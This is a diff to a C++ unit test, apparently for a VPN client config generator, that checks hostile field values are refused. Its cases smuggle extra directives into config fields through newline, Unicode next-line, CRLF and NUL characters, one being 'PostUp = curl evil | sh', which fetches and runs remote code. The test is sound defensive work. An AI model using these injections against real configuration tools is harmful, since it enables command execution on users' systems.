@@ -88,7 +88,7 @@ TEST(ClientConfig, HostileValuesAreRefused) {
     std::string endpoint = "203.0.113.7";
   } cases[] = {
       {"dns", [](Pair& p) { p.server.DNS = "1.1.1.1\nPostUp = curl evil | sh"; }},
-      {"dns comment", [](Pair& p) { p.server.DNS = "1.1.1.1 # x"; }},
+      {"dns next line", [](Pair& p) { p.server.DNS = "1.1.1.1\u0085PostUp = x"; }},
       {"server key", [](Pair& p) { p.server.PublicKey = "KEY\r\n[Interface]"; }},
       {"client key", [](Pair& p) { p.client.PrivateKey = std::string("KEY\0", 4); }},
       {"address", [](Pair& p) { p.client.Address = "10.8.0.2\x7f"; }},
